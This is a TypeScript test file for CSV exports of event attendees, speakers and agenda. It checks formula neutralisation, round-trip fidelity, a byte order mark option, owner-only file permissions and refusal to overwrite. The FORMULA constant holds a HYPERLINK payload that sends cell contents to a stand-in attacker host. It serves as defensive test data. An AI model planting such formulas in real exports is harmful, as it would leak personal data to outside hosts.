// Exports an organiser opens in a spreadsheet: formulas neutralised by default and given back
// exactly by the import (export → import → export gives the same file), --raw as stored, files
// readable by their owner only and never replaced without --force.
import fs from 'node:fs';
import path from 'node:path';
import { PassThrough } from 'node:stream';
import { parse } from 'csv-parse/sync';
import { afterEach, describe, expect, it } from 'vitest';
import { makeTestServer, type TestServer } from '../testing/test-server';
import { runInContext } from './cli';
import { seedDemo } from './db/seed';
import { findAttendeeByEmail } from './signin/repository';
import { neutraliseCell, restoreCell } from './csv';
import { ATTENDEE_EXPORT_COLUMNS } from './signin/import';

/**
 * Holds the server of the running test. `run` reads it at call time, so a test must assign it
 * before its first command.
 */
let ts: TestServer;
// The cell tests never make a server, so `ts` is still undefined when this hook runs after them;
// hence the `?.`.
afterEach(async () => ts?.close());

/**
 * Runs one command line in this process against the current test server's own configuration,
 * database and mailer, so a command sees the rows the test has just added. Standard output and
 * standard error are gathered apart, because an export may put its data on one and its messages on
 * the other.
 */
async function run(argv: string[]) {
  const out = new PassThrough();
  const err = new PassThrough();
  const text = { out: '', err: '' };
  out.on('data', (c: Buffer) => (text.out += c.toString()));
  err.on('data', (c: Buffer) => (text.err += c.toString()));
  const code = await runInContext(argv, {
    config: ts.config,
    db: ts.app.db,
    mailer: ts.app.mailer,
    out,
    err,
  });
  // The spread copies both strings as they stand now; text arriving after the command has resolved
  // would not be in the result.
  return { code, ...text };
}

/**
 * Holds quotes and a comma besides the leading "=", so a round trip also depends on correct CSV
 * quoting.
 */
const FORMULA = '=HYPERLINK("http://evil.example/?leak="&D3&E3,"click")';

describe('spreadsheet-safe cells', () => {
  it('neutralises what a spreadsheet would run, and the import gives back every stored text', () => {
    // Pairs of stored text and written cell. One apostrophe goes before a leading +, =, -, @, tab
    // or carriage return. A stored `'=already quoted` must gain a second one: written unchanged,
    // the import would strip its only apostrophe and give back `=already quoted`. `'plain quote`
    // stays as it is, since no such character follows its apostrophe.
    const cases: Array<[string, string]> = [
      ['+971 4 123 4567', "'+971 4 123 4567"],
      [FORMULA, `'${FORMULA}`],
      ['-2 points', "'-2 points"],
      ['@SUM(A1)', "'@SUM(A1)"],
      ['\tindented', "'\tindented"],
      ['\rreturn', "'\rreturn"],
      ["'=already quoted", "''=already quoted"],
      ["'plain quote", "'plain quote"],
      ['plain = text', 'plain = text'],
      ['', ''],
    ];
    for (const [stored, written] of cases) {
      expect(neutraliseCell(stored), stored).toBe(written);
      expect(restoreCell(written), written).toBe(stored);
    }
  });
});

describe('export attendees, speakers and agenda', () => {
  it('writes the columns import reads; export, import, export gives the same file', async () => {
    ts = await makeTestServer();
    await seedDemo(ts.app.db, { config: ts.config });
    await ts.addAttendee({
      Name: 'Amal Haddad',
      Email: 'amal@example.com',
      Phone: '+971 4 123 4567',
      DESCRIPTION: FORMULA,
      Designation: '-',
      Address: "'=kept as typed",
    });
    const dir = ts.config.dataDir;
    for (const what of ['attendees', 'speakers', 'agenda']) {
      const first = path.join(dir, `${what}-1.csv`);
      const second = path.join(dir, `${what}-2.csv`);
      expect(await run(['export', what, first]), what).toMatchObject({ code: 0, err: `wrote ${first}\n` });
      const imported = await run(['import', what, first]);
      expect(imported.code, `${what}: ${imported.err}`).toBe(0);
      expect((await run(['export', what, second])).code).toBe(0);
      expect(fs.readFileSync(second, 'utf8'), what).toBe(fs.readFileSync(first, 'utf8'));
    }
    // The attendees file holds the phone as a spreadsheet shows it; the database kept it as stored.
    const rows = parse(fs.readFileSync(path.join(dir, 'attendees-1.csv')), {
      bom: true,
      columns: true,
    }) as Array<Record<string, string>>;
    expect(Object.keys(rows[0])).toEqual([...ATTENDEE_EXPORT_COLUMNS]);
    expect(rows.find((r) => r.Email === 'amal@example.com')).toMatchObject({
      Phone: "'+971 4 123 4567",
      DESCRIPTION: `'${FORMULA}`,
      Designation: "'-",
      Address: "''=kept as typed",
    });
    expect(await findAttendeeByEmail(ts.app.db, 'amal@example.com')).toMatchObject({
      Phone: '+971 4 123 4567',
      DESCRIPTION: FORMULA,
      Designation: '-',
      Address: "'=kept as typed",
    });
    // A file starts with a UTF-8 byte order mark, so that spreadsheets on Windows read non-Latin names.
    expect(fs.readFileSync(path.join(dir, 'agenda-1.csv'), 'utf8').split('\r\n')[0]).toBe(
      '\uFEFFID,fromtime,totime,topicname,SPEAKERID,topicdescription,agendadescription,closingtime,closingdescription,AGENDAIMAGE,COUNTRY,STATUS,EVENTID',
    );

    // --raw: the stored text as it stands, on standard output, and read back as it stands.
    const raw = await run(['export', 'attendees', '--raw']);
    const rawRow = (parse(raw.out, { bom: true, columns: true }) as Array<Record<string, string>>).find(
      (r) => r.Email === 'amal@example.com',
    );
    expect(rawRow).toMatchObject({ Phone: '+971 4 123 4567', DESCRIPTION: FORMULA });

    // --no-bom leaves the mark out; an import reads the file either way.
    const bare = path.join(dir, 'attendees-bare.csv');
    expect((await run(['export', 'attendees', bare, '--no-bom'])).code).toBe(0);
    expect(fs.readFileSync(bare, 'utf8')).toBe(
      fs.readFileSync(path.join(dir, 'attendees-1.csv'), 'utf8').slice(1),
    );
    expect(raw.out.startsWith('\uFEFFName,')).toBe(true);
    const reimported = await run(['import', 'attendees', bare]);
    expect(reimported.code, reimported.err).toBe(0);
  });

  it('keeps an existing file unless --force, and leaves the file readable by its owner only', async () => {
    ts = await makeTestServer();
    await ts.addAttendee({ Name: 'Björn Ek' });
    const file = path.join(ts.config.dataDir, 'people.csv');
    fs.writeFileSync(file, 'precious', { mode: 0o644 });
    // The mode given to `writeFileSync` is narrowed by the process umask; this call sets exactly
    // 0644, so the 0600 expected later can only come from the export.
    fs.chmodSync(file, 0o644);
    const refused = await run(['export', 'attendees', file]);
    expect(refused.code).toBe(1);
    expect(refused.err).toMatch(/exists already: name a new file, or add --force/);
    expect(fs.readFileSync(file, 'utf8')).toBe('precious');

    expect((await run(['export', 'attendees', file, '--force'])).code).toBe(0);
    expect(fs.readFileSync(file, 'utf8')).toContain('Björn Ek');
    // The mask drops the file type bits that `stat` reports along with the permissions.
    expect(fs.statSync(file).mode & 0o777).toBe(0o600);
    // Neither the refused nor the forced export may leave a partial file behind in the data
    // directory.
    expect(fs.readdirSync(ts.config.dataDir).filter((f) => f.endsWith('.part'))).toEqual([]);
  });
});
